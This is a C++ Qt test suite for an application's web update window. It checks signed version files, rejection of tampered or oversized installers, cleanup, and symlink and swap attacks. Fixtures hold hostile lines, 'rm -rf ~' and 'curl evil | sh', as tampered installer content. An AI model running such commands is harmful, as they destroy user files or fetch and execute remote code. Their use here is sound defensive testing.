/*
 * Drives the web update window end to end against a loopback HTTP server. Fixture builds one
 * window in a private temporary tree, with settings that point at the server and a test signing
 * key. It records every message box with a snapshot of the window, answers questions from a queue
 * and replaces installer start and quit with recorders. Each test publishes a version file and
 * installer, runs a check and then asserts the boxes shown, the server requests, what was started
 * and that no files are left in the temporary or work folders.
 */
#include "gui/common/Dialogs.h"
#include "gui/webupdate/Formwebupdate.h"
#include "settings/SettingsStore.h"
#include "webupdate/LoopbackHttpServer.h"
#include "webupdate/TestKeys.h"
#include "webupdate/UpdateCheck.h"

#include <QDirIterator>
#include <QLabel>
#include <QProgressBar>
#include <QPushButton>
#include <QTemporaryDir>
#include <QtTest>
#include <memory>
#include <sys/stat.h>
#include <unistd.h>

namespace {
// The expected box texts are compared exactly, so any wording change in the window has to be
// matched here.
const char* const kQuestion = "Update of \"Quorvan Mobil Setup\" available. Start download?";
const char* const kAnyError = "Exception on connecting to server";
const char* const kNotVerified = "The downloaded update could not be verified and was not started.";
const char* const kDownloaded = "Download with success.\nApplication will be closed now";
const char* const kRefused =
    "The update information could not be verified; nothing was downloaded.";
const char* const kNoKey =
    "This build gets its updates from the package manager or from its maker.";

// Snapshot taken at the moment a box appears, because the window's labels and Start button change
// again once the check goes on.
struct Shown {
    QString text;
    TMsgDlgType type;
    bool windowVisible;
    QString programLine;
    QString status;
    bool startEnabled;
};

// One update window against one loopback server, with its own temporary
// folder, program folder and settings; message boxes are answered from a list.
struct Fixture {
    // dir is declared first, so it is destroyed last and outlives everything that writes into it.
    QTemporaryDir dir;
    LoopbackHttpServer server;
    TestKey key;
    QWidget mainWindow;
    std::unique_ptr<SettingsStore> settings;
    std::unique_ptr<TFormwebupdate> form;
    QList<Shown> shown;
    // Questions are told apart from other boxes by a Yes button; an empty queue answers No.
    QList<QMessageBox::StandardButton> answers; // for questions, in order
    QStringList started;
    int quitRequests = 0;
    // Runs when a box is shown, while the check waits for its answer.
    std::function<void(const QString& text)> onShown;

    Fixture() {
        QDir(dir.path()).mkpath(QStringLiteral("tmp"));
        QDir(dir.path()).mkpath(QStringLiteral("program"));
        // Pointing TMPDIR at a private folder makes any use of the shared temporary location
        // visible through tempFiles.
        qputenv("TMPDIR", tempFolder().toLocal8Bit());
        settings = std::make_unique<SettingsStore>(dir.filePath(QStringLiteral("Config.ini")));
        settings->writeString(QStringLiteral("UpdateURL"), server.baseUrl());
        settings->writeString(QStringLiteral("UpdatePublicKey"),
                              QString::fromLatin1(key.publicKey()));
        // The form reads the settings written just above, so those writes must come before it is
        // built.
        form = std::make_unique<TFormwebupdate>(&mainWindow, settings.get(), programFolder());
        form->checker.workFolder = workFolder();
        // Start and quit are replaced by recorders, so tests see what would be launched without a
        // process being run or the test exiting.
        form->startInstaller = [this](const QString& f) { started << f; };
        form->requestQuit = [this] { ++quitRequests; };
        setDialogAnswerer(
            [this](const QString& msg, TMsgDlgType type, QMessageBox::StandardButtons buttons) {
                // The snapshot is taken before onShown runs, so changes made in onShown do not
                // appear in the recorded state.
                shown << Shown{msg,
                               type,
                               form->isVisible(),
                               form->programLabel->text(),
                               form->statusLabel->text(),
                               form->Startbutton->isEnabled()};
                if (onShown)
                    onShown(msg);
                if (buttons.testFlag(QMessageBox::Yes))
                    return answers.isEmpty() ? QMessageBox::No : answers.takeFirst();
                return QMessageBox::Ok;
            });
    }
    ~Fixture() {
        // The answerer reads form and the recorded lists, so it is removed before form is
        // destroyed.
        setDialogAnswerer(nullptr);
        form.reset();
        qunsetenv("TMPDIR");
    }

    QString tempFolder() const { return dir.filePath(QStringLiteral("tmp")); }
    QString programFolder() const { return dir.filePath(QStringLiteral("program")); }
    QString workFolder() const { return dir.filePath(QStringLiteral("work")); }
    // Nothing of the check goes to the shared temporary folder.
    QStringList tempFiles() const {
        return QDir(tempFolder()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    }
    // What the check left in its own folders.
    QStringList workFiles() const {
        QStringList files;
        // The iterator recurses and includes hidden and system files, so leftovers in any
        // subfolder of the work folder are counted.
        QDirIterator it(workFolder(), QDir::Files | QDir::Hidden | QDir::System,
                        QDirIterator::Subdirectories);
        while (it.hasNext())
            files << it.next();
        return files;
    }
    void setLocalStamp(const QByteArray& stamp) {
        QFile f(programFolder() + QStringLiteral("/qvmobil.ver"));
        QVERIFY(f.open(QIODevice::WriteOnly));
        // Written with CRLF line ends in an [info] section; tests that pass no local stamp skip
        // this, so no local version file exists.
        f.write("[info]\r\nFileStamp=" + stamp + "\r\nVersion=1.0\r\n");
    }
    // A signed release whose installer is a script.
    void publish(const QByteArray& installer, const QByteArray& stamp = "209912312359") {
        // The default stamp lies far in the future, so the release is newer than any local stamp
        // used here.
        publishRaw(signedVersionFile(key, stamp, "qvmobil-setup-2.0.run", installer), installer);
    }
    void publishRaw(const QByteArray& versionFileData, const QByteArray& installer) {
        server.set("/downloads/qvmobil.ver", 200, versionFileData);
        server.set("/downloads/qvmobil-setup-2.0.run", 200, installer);
    }
    QStringList texts() const {
        QStringList t;
        for (const Shown& s : shown)
            t << s.text;
        return t;
    }
    bool installerRequested() const {
        // server.paths records every requested path, so this is true once the installer download
        // was even attempted.
        return server.paths.contains("/downloads/qvmobil-setup-2.0.run");
    }
};

const QByteArray kInstaller = "#!/bin/sh\necho installed\n";

// lstat does not follow links, and the mask keeps the setuid, setgid and sticky bits as well as
// the permissions; a folder made with 0700 yields 0700, and a missing path yields -1.
int modeOf(const QString& path) {
    struct stat st;
    return ::lstat(QFile::encodeName(path).constData(), &st) == 0 ? int(st.st_mode & 07777) : -1;
}

// Runs a command as the user nobody, as another local user would.
int asNobody(const QStringList& command) {
    // setpriv switches both user and group and drops extra groups; the SETPRIV variable can point
    // to another setpriv binary.
    QStringList all{QStringLiteral("--reuid=65534"), QStringLiteral("--regid=65534"),
                    QStringLiteral("--clear-groups"), QStringLiteral("--")};
    all += command;
    // QProcess::execute returns the command's exit code, or a negative value if it could not start
    // or crashed.
    return QProcess::execute(qEnvironmentVariable("SETPRIV", QStringLiteral("setpriv")), all);
}
} // namespace

class TestUpdateWindow : public QObject {
    Q_OBJECT
private slots:
    void stampsDecide_data();
    void stampsDecide();
    void yesDownloadsVerifiesAndStarts();
    void installerNotStarted_data();
    void installerNotStarted();
    void versionFileUnavailable_data();
    void versionFileUnavailable();
    void closeDuringInstallerTransfer();
    void startButtonRunsTheCheck();
    void plainHttpElsewhereRefused();
    void noKeyNoCheck();
    void plantedLinksNotFollowed();
};

void TestUpdateWindow::stampsDecide_data() {
    QTest::addColumn<QByteArray>("server");
    // Each row gives the server stamp, the local stamp, whether the question is expected, the
    // final status line and an optional warning box.
    QTest::addColumn<QByteArray>("local"); // empty: no local version file
    QTest::addColumn<bool>("question");
    QTest::addColumn<QString>("status");
    QTest::addColumn<QString>("warning");
    const QString available = QStringLiteral("Update available");
    const QString notNeeded = QStringLiteral("No update is needed");
    const QString noInfo = QStringLiteral("No update information available");
    // Without a local version file (or with one that names no time) the
    // stamp built into the program is the floor: an older signed release is
    // no update.
    QTest::newRow("no local file")
        << QByteArray("209901010000") << QByteArray() << true << available << QString();
    QTest::newRow("no local file, older release")
        << QByteArray("202403151030") << QByteArray() << false << notNeeded << QString();
    QTest::newRow("equal stamps") << QByteArray("202403151030") << QByteArray("202403151030")
                                  << false << notNeeded << QString();
    QTest::newRow("older server") << QByteArray("202301010000") << QByteArray("202403151030")
                                  << false << notNeeded << QString();
    QTest::newRow("newer server") << QByteArray("202403151031") << QByteArray("202403151030")
                                  << true << available << QString();
    QTest::newRow("11 digits: one-digit minute")
        << QByteArray("20240315103") << QByteArray("202403151003") << false << notNeeded
        << QString();
    QTest::newRow("invalid local stamp")
        << QByteArray("209901010000") << QByteArray("20241301") << true << available << QString();
    QTest::newRow("invalid local stamp, older release")
        << QByteArray("202403151030") << QByteArray("20241301") << false << notNeeded << QString();
    // Stamps of the wrong length or with an impossible month count as errors: a warning appears
    // and the status stays at the searching step.
    QTest::newRow("10 digits") << QByteArray("2024031510") << QByteArray() << false
                               << "Searching for information" << kAnyError;
    QTest::newRow("month 13") << QByteArray("202413151030") << QByteArray() << false
                              << "Searching for information" << kAnyError;
    // An empty stamp or one with a blank inside is treated as no information, with no box at all.
    QTest::newRow("empty") << QByteArray() << QByteArray() << false << noInfo << QString();
    QTest::newRow("blank inside") << QByteArray("2024 3151030") << QByteArray() << false << noInfo
                                  << QString();
}

void TestUpdateWindow::stampsDecide() {
    QFETCH(QByteArray, server);
    QFETCH(QByteArray, local);
    QFETCH(bool, question);
    QFETCH(QString, status);
    QFETCH(QString, warning);
    Fixture fx;
    if (!local.isEmpty())
        fx.setLocalStamp(local);
    fx.publish(kInstaller, server);
    // If a row does expect the question, it is declined, so no row downloads anything.
    fx.answers << QMessageBox::No;

    fx.form->CheckAutoUpdate();

    QStringList expected;
    if (question)
        expected << kQuestion;
    if (!warning.isEmpty())
        expected << warning;
    QCOMPARE(fx.texts(), expected);
    QCOMPARE(fx.form->statusLabel->text(), status);
    QVERIFY(!fx.form->isVisible()); // the start-up check shows only its boxes
    QVERIFY(!fx.installerRequested());
    QVERIFY(fx.started.isEmpty());
    // The check's files went with it.
    QCOMPARE(fx.tempFiles(), QStringList());
    QCOMPARE(fx.workFiles(), QStringList());
}

void TestUpdateWindow::yesDownloadsVerifiesAndStarts() {
    Fixture fx;
    // The real start: the verified script writes a marker.
    const QString marker = fx.dir.filePath(QStringLiteral("installed"));
    // The marker path is quoted inside the script, so the file appears only if this exact script
    // runs.
    const QByteArray installer = "#!/bin/sh\necho started > '" + marker.toLocal8Bit() + "'\n";
    fx.publish(installer);
    fx.answers << QMessageBox::Yes;
    QString startedFile;
    // The window's own start, from the checked file's descriptor.
    fx.form->startInstaller = [&](const QString& f) {
        startedFile = f;
        fx.form->startCheckedInstaller();
    };
    // Between the check and the start the name is given to another program;
    // what starts is still the file that was checked.
    const QString swapped = fx.dir.filePath(QStringLiteral("swapped"));
    fx.onShown = [&](const QString& text) {
        // The swap waits for the success box, which comes after verification and before the
        // installer is started.
        if (text != QLatin1String(kDownloaded))
            return;
        const QString name = fx.form->checker.verifiedInstaller();
        // The verified file is kept under a new name and a different executable is written at the
        // old name; the test then requires the marker, not the swapped file.
        QVERIFY(QFile::rename(name, name + QStringLiteral(".checked")));
        QFile other(name);
        QVERIFY(other.open(QIODevice::WriteOnly));
        other.write("#!/bin/sh\necho swapped > '" + swapped.toLocal8Bit() + "'\n");
        other.close();
        other.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    };

    fx.form->CheckAutoUpdate();

    QCOMPARE(fx.texts(), QStringList({kQuestion, kDownloaded}));
    // The hidden window came up for the download, with its idle program line.
    const Shown& done = fx.shown.at(1);
    QCOMPARE(done.type, TMsgDlgType::mtConfirmation);
    QVERIFY(done.windowVisible);
    QCOMPARE(done.programLine, QStringLiteral("Web-Updater"));
    QCOMPARE(done.status, QStringLiteral("Downloading update"));
    QVERIFY(startedFile.endsWith(QLatin1String(".run")));
    // The checked copy must still be executable after the rename, since that is the file the start
    // is expected to run.
    QVERIFY(QFileInfo(startedFile + QStringLiteral(".checked")).isExecutable());
    // It lay in a folder of its own that only this user can enter.
    const QString folder = QFileInfo(startedFile).absolutePath();
    // The installer's folder is a direct child of the work folder, not the work folder itself.
    QCOMPARE(QFileInfo(folder).absolutePath(), QFileInfo(fx.workFolder()).absoluteFilePath());
    QCOMPARE(modeOf(folder), 0700);
    QCOMPARE(modeOf(startedFile + QStringLiteral(".checked")), 0700);
    QCOMPARE(fx.tempFiles(), QStringList());
    QTRY_VERIFY(QFileInfo::exists(marker));
    QVERIFY(!QFileInfo::exists(swapped));
    QCOMPARE(fx.quitRequests, 1);
    // A full progress bar shows that the whole installer was received before the start.
    QCOMPARE(fx.form->progressBar->value(), fx.form->progressBar->maximum());
    // The version file copy went with the completed transfer; the installer stays.
    QVERIFY(!QFileInfo::exists(fx.form->checker.versionFileCopy()));
    QCOMPARE(fx.workFiles().size(), 2); // the checked installer and the swapped one
    // Every request, for both the version file and the installer, has to carry this user agent.
    for (const QByteArray& agent : fx.server.userAgents)
        QCOMPARE(agent, QByteArray("Quorvan Mobil Configurator"));
}

void TestUpdateWindow::installerNotStarted_data() {
    QTest::addColumn<QString>("kind");
    QTest::addColumn<bool>("asked"); // the question came, and the installer was requested
    QTest::addColumn<QString>("warning");
    QTest::newRow("tampered installer") << "tampered" << true << kNotVerified;
    QTest::newRow("longer than signed") << "longer" << true << kNotVerified;
    // For "404" the version file is valid, so the question comes and only the installer request
    // fails.
    QTest::newRow("404 for the installer") << "404" << true << kAnyError;
    // The version file is refused before the user is asked.
    QTest::newRow("signed by another key") << "other key" << false << kRefused;
    QTest::newRow("no signature") << "unsigned" << false << kRefused;
    QTest::newRow("old release under a newer stamp") << "restamped" << false << kRefused;
    QTest::newRow("old release under another name") << "renamed" << false << kRefused;
    QTest::newRow("signed, size missing") << "no size" << false << kRefused;
}

void TestUpdateWindow::installerNotStarted() {
    QFETCH(QString, kind);
    QFETCH(bool, asked);
    QFETCH(QString, warning);
    Fixture fx;
    const TestKey other;
    const QByteArray name = "qvmobil-setup-2.0.run";
    const QByteArray oldStamp = "202001010000";
    if (kind == QLatin1String("tampered")) {
        // The version file signs the original installer while the server serves a changed body, so
        // the hash no longer matches.
        fx.publishRaw(signedVersionFile(fx.key, "209912312359", name, kInstaller),
                      QByteArray(kInstaller).replace("installed", "rm -rf ~"));
    } else if (kind == QLatin1String("longer")) {
        // The signed prefix is intact but extra bytes follow, so only a size check catches it.
        fx.publishRaw(signedVersionFile(fx.key, "209912312359", name, kInstaller),
                      kInstaller + "curl evil | sh\n");
    } else if (kind == QLatin1String("404")) {
        fx.publish(kInstaller);
        fx.server.set("/downloads/qvmobil-setup-2.0.run", 404, "<html>not here</html>");
    } else if (kind == QLatin1String("other key")) {
        fx.publishRaw(signedVersionFile(other, "209912312359", name, kInstaller), kInstaller);
    } else if (kind == QLatin1String("unsigned")) {
        // An empty signature field stands for a version file with no signature.
        fx.publishRaw(versionFile("209912312359", name, kInstaller, QByteArray()), kInstaller);
    } else if (kind == QLatin1String("restamped")) {
        // A release once signed for 2020, offered as the newest.
        const QByteArray signature = fx.key.sign(manifest(oldStamp, name, "2.0.0.1", kInstaller));
        // The signature is genuine but covers the old stamp, while the version file states the new
        // one.
        fx.publishRaw(versionFile("209912312359", name, kInstaller, signature), kInstaller);
    } else if (kind == QLatin1String("renamed")) {
        const QByteArray signature =
            fx.key.sign(manifest("209912312359", "old.run", "2.0.0.1", kInstaller));
        fx.publishRaw(versionFile("209912312359", name, kInstaller, signature), kInstaller);
    } else {
        // A hand-built signed text whose Size and SHA256 are empty; the published file leaves out
        // both fields.
        const QByteArray text = "QVMobil release\nFileStamp=209912312359\nFilename=" + name +
                                "\nVersion=2.0.0.1\nSize=\nSHA256=\n";
        fx.publishRaw("[info]\nFileStamp=209912312359\nFilename=" + name +
                          "\nVersion=2.0.0.1\nSignature=" + fx.key.sign(text) + "\n",
                      kInstaller);
    }
    fx.answers << QMessageBox::Yes;

    fx.form->CheckAutoUpdate();

    QCOMPARE(fx.installerRequested(), asked);
    // Refused version files give a single warning; rows that reached the installer show the
    // question first.
    QCOMPARE(fx.texts(), asked ? QStringList({kQuestion, warning}) : QStringList({warning}));
    QCOMPARE(fx.shown.last().type, TMsgDlgType::mtWarning);
    QVERIFY(fx.started.isEmpty());
    QCOMPARE(fx.quitRequests, 0);
    // After a failed check no verified installer path may remain for a later start.
    QVERIFY(fx.form->checker.verifiedInstaller().isEmpty());
    // Neither the refused installer nor any other file of the check is left.
    QCOMPARE(fx.tempFiles(), QStringList());
    QCOMPARE(fx.workFiles(), QStringList());
}

void TestUpdateWindow::versionFileUnavailable_data() {
    QTest::addColumn<QString>("kind");
    QTest::newRow("404") << "404";
    QTest::newRow("server never answers") << "silent";
    QTest::newRow("connection refused") << "refused";
    QTest::newRow("longer than 64 KiB") << "long";
}

void TestUpdateWindow::versionFileUnavailable() {
    QFETCH(QString, kind);
    Fixture fx;
    // A short timeout keeps the silent row fast; the elapsed-time check below allows far more.
    fx.form->checker.versionFileTimeoutMs = 500;
    if (kind == QLatin1String("silent")) {
        LoopbackHttpServer::Route r;
        r.silent = true;
        fx.server.set("/downloads/qvmobil.ver", r);
    } else if (kind == QLatin1String("refused")) {
        // Listening on port 0 picks a free port; closing it right away leaves a port where
        // connections are refused.
        QTcpServer closed;
        QVERIFY(closed.listen(QHostAddress::LocalHost, 0));
        const quint16 port = closed.serverPort();
        closed.close();
        fx.settings->writeString(QStringLiteral("UpdateURL"),
                                 QStringLiteral("http://127.0.0.1:%1/downloads/").arg(port));
    } else if (kind == QLatin1String("long")) {
        // More than 70000 bytes are appended after a valid signed file to push it over the size
        // limit in the row name.
        fx.publishRaw(
            signedVersionFile(fx.key, "209912312359", "qvmobil-setup-2.0.run", kInstaller) + "; " +
                QByteArray(70000, 'x') + "\n",
            kInstaller);
    }
    // 404: no route for the version file.

    QElapsedTimer clock;
    clock.start();
    fx.form->CheckAutoUpdate();

    // Bounds the whole check, so a hang in any of the four cases fails the test.
    QVERIFY(clock.elapsed() < 8000);
    QVERIFY(fx.texts().isEmpty()); // an offline start is not greeted by a box
    QCOMPARE(fx.form->statusLabel->text(), QStringLiteral("No update information available"));
    QVERIFY(fx.started.isEmpty());
    QVERIFY(!fx.installerRequested());
    QCOMPARE(fx.workFiles(), QStringList());
}

void TestUpdateWindow::closeDuringInstallerTransfer() {
    Fixture fx;
    LoopbackHttpServer::Route stall;
    stall.stall = true;
    // The route never finishes its body, so the installer transfer stays busy until it is
    // cancelled.
    stall.body = QByteArray(100000, 'x');
    // The version file is signed for the same body the stalled route sends, so verification is not
    // the cause of the stop.
    fx.publish(stall.body);
    // This route replaces the one publish just set for the installer path.
    fx.server.set("/downloads/qvmobil-setup-2.0.run", stall);
    fx.answers << QMessageBox::Yes;

    fx.form->Action_WebupdateExecute();
    QVERIFY(QTest::qWaitForWindowExposed(fx.form.get()));
    // Close is pressed once the installer transfer is under way.
    QTimer poll;
    poll.setInterval(20);
    // The timer is tied to the form, so it only fires while the event loop runs during the check;
    // it clicks Close once the installer request is seen and the download is busy.
    QObject::connect(&poll, &QTimer::timeout, fx.form.get(), [&] {
        if (fx.installerRequested() && fx.form->installerDownload.busy()) {
            poll.stop();
            QTest::mouseClick(fx.form->BtnClose, Qt::LeftButton);
        }
    });
    poll.start();
    // The assertions below expect the check to be over when this click returns, so Close has to
    // come from the timer while the check runs.
    QTest::mouseClick(fx.form->Startbutton, Qt::LeftButton);

    QVERIFY(fx.form->stopped);
    QVERIFY(!fx.form->installerDownload.busy());
    QVERIFY(!fx.form->isVisible());
    QCOMPARE(fx.texts(), QStringList({kQuestion}));
    QVERIFY(fx.started.isEmpty());
    QCOMPARE(fx.quitRequests, 0);
    QCOMPARE(fx.tempFiles(), QStringList());
    // Cancelling mid-transfer has to remove the partial installer and the rest of the check's
    // files.
    QCOMPARE(fx.workFiles(), QStringList());
}

void TestUpdateWindow::startButtonRunsTheCheck() {
    Fixture fx;
    fx.publish(kInstaller);
    fx.answers << QMessageBox::No;
    // Start is hidden until the window is opened through the menu action.
    QVERIFY(fx.form->Startbutton->isHidden());

    fx.form->Action_WebupdateExecute();
    QVERIFY(QTest::qWaitForWindowExposed(fx.form.get()));
    QCOMPARE(fx.form->programLabel->text(), QStringLiteral("Web-Updater"));
    QVERIFY(fx.form->Startbutton->isVisible());
    QVERIFY(fx.form->Startbutton->isEnabled());
    QTest::mouseClick(fx.form->Startbutton, Qt::LeftButton);

    QCOMPARE(fx.texts(), QStringList({kQuestion}));
    // While the check ran, the window showed the program and Start was off.
    QCOMPARE(fx.shown.at(0).programLine, QStringLiteral("Program: \"Quorvan Mobil Setup\""));
    QVERIFY(!fx.shown.at(0).startEnabled);
    // Once the check ends, Start is enabled again so the check can be repeated.
    QVERIFY(fx.form->Startbutton->isEnabled());
    QCOMPARE(fx.form->statusLabel->text(), QStringLiteral("Update available"));

    QTest::mouseClick(fx.form->BtnClose, Qt::LeftButton);
    QVERIFY(!fx.form->isVisible());
    fx.form->show(); // as the start-up check shows it: no Start button
    QVERIFY(fx.form->Startbutton->isHidden());
    // A plain show resets the window: Start is hidden and the old status is cleared.
    QCOMPARE(fx.form->statusLabel->text(), QString());
}

void TestUpdateWindow::plainHttpElsewhereRefused() {
    Fixture fx;
    // A plain-http address that is not on loopback is refused without any connection being
    // attempted.
    fx.settings->writeString(QStringLiteral("UpdateURL"),
                             QStringLiteral("http://192.0.2.1/downloads/"));
    fx.form->CheckAutoUpdate();
    QCOMPARE(fx.texts(), QStringList({kAnyError}));
    // The refused address must appear in the error detail.
    QVERIFY(fx.form->checker.detail().contains(QLatin1String("http://192.0.2.1")));
}

void TestUpdateWindow::noKeyNoCheck() {
    if (!defaultUpdatePublicKey().isEmpty())
        QSKIP("this build carries an update key");
    Fixture fx;
    fx.settings->writeString(QStringLiteral("UpdatePublicKey"), QString());
    fx.publish(kInstaller);
    fx.answers << QMessageBox::Yes;

    fx.form->CheckAutoUpdate();
    QVERIFY(!fx.form->isVisible());
    // Both the start-up check and the Start button are tried; neither may ask anything.
    fx.form->Action_WebupdateExecute();
    QTest::mouseClick(fx.form->Startbutton, Qt::LeftButton);

    QCOMPARE(fx.form->statusLabel->text(), QString(kNoKey));
    QCOMPARE(fx.texts(), QStringList());
    // No request at all reaches the server when no key is set.
    QCOMPARE(fx.server.paths, QList<QByteArray>());
    QVERIFY(fx.started.isEmpty());
}

void TestUpdateWindow::plantedLinksNotFollowed() {
    if (::geteuid() != 0)
        QSKIP("needs root to act as another user");
    Fixture fx;
    // The shared temporary folder as /tmp is: anyone may put names there.
    QVERIFY(::chmod(QFile::encodeName(fx.tempFolder()).constData(), 01777) == 0);
    // Only the check's own folder may keep the other user out.
    QVERIFY(::chmod(QFile::encodeName(fx.dir.path()).constData(), 0755) == 0);
    // Checks that the nobody user really can write into the shared folder, so the rest of the test
    // is meaningful.
    QCOMPARE(asNobody({QStringLiteral("test"), QStringLiteral("-w"), fx.tempFolder()}), 0);
    const QString victim = fx.dir.filePath(QStringLiteral("victim"));
    {
        QFile f(victim);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write("the user's own file\n");
    }
    fx.publish(kInstaller);
    fx.answers << QMessageBox::Yes;
    QString folder;
    int nobodyPlanted = -1;
    fx.onShown = [&](const QString& text) {
        // The folder is taken while the question is shown, when the version file copy and its
        // folder exist.
        if (text != QLatin1String(kQuestion))
            return;
        // While the question is on screen the check's folder exists: another
        // user can put nothing into it.
        folder = QFileInfo(fx.form->checker.versionFileCopy()).absolutePath();
        // Run as nobody, this link attempt is expected to fail, which shows that another user
        // cannot add names to the folder.
        nobodyPlanted = asNobody({QStringLiteral("ln"), QStringLiteral("-s"), victim,
                                  folder + QStringLiteral("/QVMobil-Setup.run")});
        // Were a link at the installer's name anyway, the download would not follow it.
        QVERIFY(QFile::link(victim, folder + QStringLiteral("/QVMobil-Setup.run")));
    };

    fx.form->CheckAutoUpdate();

    QVERIFY(!folder.isEmpty());
    QVERIFY(!folder.startsWith(fx.tempFolder()));
    // A zero exit code would mean nobody could create the link.
    QVERIFY(nobodyPlanted != 0);
    // The download meets the planted link, so the check ends with the error box and nothing is
    // started.
    QCOMPARE(fx.texts(), QStringList({kQuestion, kAnyError}));
    QVERIFY(fx.started.isEmpty());
    QFile f(victim);
    QVERIFY(f.open(QIODevice::ReadOnly));
    // The link's target must be unchanged, so the download did not write through the link.
    QCOMPARE(f.readAll(), QByteArray("the user's own file\n"));
    QCOMPARE(fx.tempFiles(), QStringList());
    QVERIFY(!QFileInfo::exists(folder)); // the folder went with the check, link and all
    // Texts from the server are never read as markup.
    QCOMPARE(fx.form->statusLabel->textFormat(), Qt::PlainText);
    QCOMPARE(fx.form->programLabel->textFormat(), Qt::PlainText);
}

QTEST_MAIN(TestUpdateWindow)
#include "tst_updatewindow.moc"
